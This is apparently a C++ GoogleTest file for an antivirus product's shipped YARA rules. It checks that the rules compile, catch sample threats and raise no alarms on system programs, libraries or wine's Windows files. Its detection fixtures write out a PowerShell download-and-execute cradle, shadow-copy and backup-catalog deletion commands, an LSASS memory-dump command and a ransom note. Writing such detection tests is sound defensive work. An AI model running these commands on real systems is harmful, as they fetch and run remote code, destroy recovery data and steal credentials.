// The rule set the product ships: it compiles, it finds what it is written
// for, and it stays quiet on this machine's own programs and libraries and
// on the Windows system files and runtime libraries of the cross tool chain.
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <cstdio>
#include <filesystem>
#include <map>
#include <mutex>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "scanning/av_service/file_evaluation.h"
#include "scanning/rules/rules.h"
#include "velk/testing/files.h"
#include "velk/testing/samples.h"
#include "velk/testing/scoped_env.h"
#include "velk/testing/temp_dir.h"

namespace velk {
namespace {

namespace fs = std::filesystem;

const fs::path kShippedRules = fs::path(VELK_SOURCE_DIR) / "resources" / "yara-rules";

RuleSet shipped() {
  auto rules = compile_rule_folder(kShippedRules);
  EXPECT_TRUE(rules.ok()) << (rules.ok() ? "" : rules.error());
  return rules.ok() ? rules.value() : RuleSet();
}

std::vector<std::string> rules_matching(const RuleSet& rules, const fs::path& file) {
  std::uint64_t counter = 0;
  auto hits = scan_target_with_rules(rules, file, counter);
  std::vector<std::string> names;
  if (hits.ok())
    for (const ThreatHit& h : hits.value()) names.push_back(h.rule);
  return names;
}

// Runs `each` over the files on four threads.
template <class F>
void on_four_threads(const std::vector<fs::path>& files, F each) {
  std::atomic<std::size_t> next{0};
  std::vector<std::thread> pool;
  for (int t = 0; t < 4; ++t) {
    pool.emplace_back([&] {
      for (std::size_t i; (i = next.fetch_add(1)) < files.size();) each(files[i]);
    });
  }
  for (auto& th : pool) th.join();
}

TEST(ShippedRules, CompileAndFindWhatTheyAreWrittenFor) {
  velk::testing::TempDir tmp;
  velk::testing::ScopedEnv env("VELK_SCAN_EXT_DIR", (tmp / "scan-ext").string());
  const RuleSet rules = shipped();
  ASSERT_TRUE(rules);
  EXPECT_GE(rule_count(rules), 25u);
  struct Case {
    const char* name;
    std::string text;
    const char* rule;
  };
  const Case cases[] = {
      {"eicar.com", velk::testing::eicar(), "VELK_EICAR_Test_File"},
      {"a.ps1", "$c = New-Object Net.WebClient; IEX($c.DownloadString('http://198.51.100.1/x'))",
       "VELK_PowerShell_Download_Cradle"},
      {"README.txt",
       "All your files are encrypted. Send 0.1 Bitcoin to the wallet below to receive the decryption key.",
       "VELK_Ransom_Note_Text"},
      {"wipe.bat", "vssadmin delete shadows /all /quiet\r\nwbadmin delete catalog -quiet\r\n",
       "VELK_Shadow_Copy_Removal"},
      {"dump.cmd", "rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 612 C:\\t\\l.dmp full",
       "VELK_Stealer_Lsass_Dump"},
  };
  for (const Case& c : cases) {
    velk::testing::write_file(tmp / c.name, c.text);
    EXPECT_EQ(rules_matching(rules, tmp / c.name), std::vector<std::string>{c.rule}) << c.name;
  }
}

// The machine's programs (every regular file below /usr/bin) and its shared
// libraries (the regular files directly in the multiarch library folder),
// four scanners at once. The rest of /usr/lib (tool chains, runtimes,
// SDKs) grows with whatever the machine has installed and is left out.
TEST(ShippedRules, NoHitOnThisMachinesProgramsAndLibraries) {
  const RuleSet rules = shipped();
  ASSERT_TRUE(rules);
  std::vector<fs::path> files;
  auto add = [&files](const fs::directory_entry& entry) {
    std::error_code ec;
    if (entry.is_regular_file(ec) && !entry.is_symlink(ec)) files.push_back(entry.path());
  };
  {
    std::error_code ec;
    for (fs::recursive_directory_iterator it("/usr/bin", fs::directory_options::skip_permission_denied, ec), end;
         !ec && it != end; it.increment(ec)) {
      add(*it);
    }
  }
  for (const char* libraries : {"/usr/lib/x86_64-linux-gnu", "/usr/lib/aarch64-linux-gnu"}) {
    std::error_code ec;
    for (fs::directory_iterator it(libraries, ec), end; !ec && it != end; it.increment(ec)) add(*it);
  }
  ASSERT_GT(files.size(), 100u);
  std::mutex mutex;
  std::vector<std::string> found;
  on_four_threads(files, [&](const fs::path& file) {
    for (const std::string& rule : rules_matching(rules, file)) {
      std::lock_guard lock(mutex);
      found.push_back(file.string() + ": " + rule);
    }
  });
  EXPECT_TRUE(found.empty()) << ::testing::PrintToString(found);
}

// The regular files directly in `folder` whose names end with one of
// `endings` (all when empty), in name order.
std::vector<fs::path> files_in(const fs::path& folder, const std::vector<std::string>& endings = {}) {
  std::vector<fs::path> out;
  std::error_code ec;
  for (fs::directory_iterator it(folder, ec), end; !ec && it != end; it.increment(ec)) {
    std::error_code sec;
    if (!it->is_regular_file(sec) || it->is_symlink(sec)) continue;
    const std::string name = it->path().filename().string();
    if (endings.empty() ||
        std::any_of(endings.begin(), endings.end(), [&](const std::string& e) { return name.ends_with(e); })) {
      out.push_back(it->path());
    }
  }
  std::sort(out.begin(), out.end());
  return out;
}

// A decision and its reason without the per-file numbers: the reason up to
// its first ";" and the kinds of its evidence (the words after that ";" for
// an inconclusive answer).
std::string decision_class(const scanning::FileEvaluation& e) {
  const auto without_digits = [](std::string_view text) {
    std::string out;
    for (char c : text) {
      const bool digit = c >= '0' && c <= '9';
      if (!(digit && !out.empty() && out.back() == '#')) out.push_back(digit ? '#' : c);
    }
    return out;
  };
  std::string out = e.decision + " | " + without_digits(e.reason.substr(0, e.reason.find(';')));
  std::vector<std::string> evidence = e.evidence;
  for (std::size_t at = e.reason.find(';'); at != std::string::npos;) {
    const std::size_t next = e.reason.find(';', at + 1);
    std::string word = e.reason.substr(at + 1, next == std::string::npos ? std::string::npos : next - at - 1);
    word.erase(0, word.find_first_not_of(' '));
    if (word.starts_with("evidence=")) word.erase(0, 9);
    if (!word.empty()) evidence.push_back(word);
    at = next;
  }
  std::set<std::string> kinds;
  for (const std::string& ev : evidence) kinds.insert(without_digits(ev.substr(0, ev.find(':'))));
  std::string joined;
  for (const std::string& k : kinds) joined += (joined.empty() ? "" : ";") + k;
  return joined.empty() ? out : out + " [" + joined + "]";
}

bool read_as_packed(const scanning::FileEvaluation& e) {
  std::string all = e.reason;
  for (const std::string& ev : e.evidence) all += ";" + ev;
  return all.find("high-entropy section") != std::string::npos || all.find("HighEntropyPacked") != std::string::npos ||
         all.find("SuspiciousExecutable") != std::string::npos || all.find("packed-section") != std::string::npos;
}

// Windows' own files as wine ships them and the runtime libraries of the
// mingw-w64 tool chain (both installed by the set-up), with the C and C++
// libraries and curl of this machine: no shipped rule and no built-in tell
// hits any of them, and none is blocked as packed because a table or data
// section measures high. Of wine's files a fixed sample in name order (every
// n-th, at most 300) is taken, with the images that once drew such verdicts.
// The decision table is printed, so that a change in it shows.
TEST(ShippedRules, NoHitOnWindowsSystemFilesAndNoneReadAsPacked) {
  const fs::path wine = "/usr/lib/x86_64-linux-gnu/wine/x86_64-windows";
  const std::vector<fs::path> wine_all = files_in(wine, {".dll", ".exe", ".sys", ".drv", ".ocx", ".cpl", ".acm"});
  std::vector<fs::path> files;
  const std::size_t stride = std::max<std::size_t>(1, (wine_all.size() + 299) / 300);
  for (std::size_t i = 0; i < wine_all.size(); i += stride) files.push_back(wine_all[i]);
  for (const char* name : {"amsi.dll", "ntoskrnl.exe", "cryptowinrt.dll", "iexplore.exe", "hh.exe", "credui.dll"}) {
    if (fs::is_regular_file(wine / name) && std::find(files.begin(), files.end(), wine / name) == files.end())
      files.push_back(wine / name);
  }
  const std::size_t wine_count = files.size();
  for (const char* folder : {"/usr/x86_64-w64-mingw32/lib", "/usr/lib/gcc/x86_64-w64-mingw32/12-posix",
                             "/usr/lib/gcc/x86_64-w64-mingw32/12-posix/adalib"}) {
    for (const fs::path& p : files_in(folder, {".dll"})) files.push_back(p);
  }
  const std::size_t windows_count = files.size();
  for (const char* path : {"/usr/lib/x86_64-linux-gnu/libc.so.6", "/usr/lib/x86_64-linux-gnu/libstdc++.so.6",
                           "/usr/bin/curl"}) {
    std::error_code ec;
    const fs::path real = fs::canonical(path, ec);
    if (!ec && fs::is_regular_file(real)) files.push_back(real);
  }
  if (wine_count == 0 || windows_count == wine_count) {
    GTEST_SKIP() << "wine's Windows files or the mingw-w64 runtime libraries are not installed (scripts/setup.sh)";
  }

  const RuleSet rules = shipped();
  ASSERT_TRUE(rules);
  std::mutex mutex;
  std::vector<std::string> found;
  std::map<std::string, std::vector<std::string>> table;
  on_four_threads(files, [&](const fs::path& file) {
    const std::vector<std::string> hits = rules_matching(rules, file);
    auto e = scanning::evaluate_file(file.string());
    std::lock_guard lock(mutex);
    for (const std::string& rule : hits) found.push_back(file.string() + ": " + rule);
    if (!e.ok()) {
      found.push_back(file.string() + ": not evaluated: " + e.error());
      return;
    }
    if (e->reason == "SignatureMatch" || (e->decision == "block" && read_as_packed(*e)))
      found.push_back(file.string() + ": " + e->decision + " " + e->reason + " " + ::testing::PrintToString(e->evidence));
    table[decision_class(*e)].push_back(file.filename().string());
  });

  std::printf("%zu files (%zu of wine's, %zu of mingw-w64, %zu of this machine)\n", files.size(), wine_count,
              windows_count - wine_count, files.size() - windows_count);
  for (const auto& [row, names] : table) {
    std::printf("%5zu  %s  (%s%s)\n", names.size(), row.c_str(), names.front().c_str(), names.size() > 1 ? ", ..." : "");
  }
  EXPECT_TRUE(found.empty()) << ::testing::PrintToString(found);
}

}  // namespace
}  // namespace velk
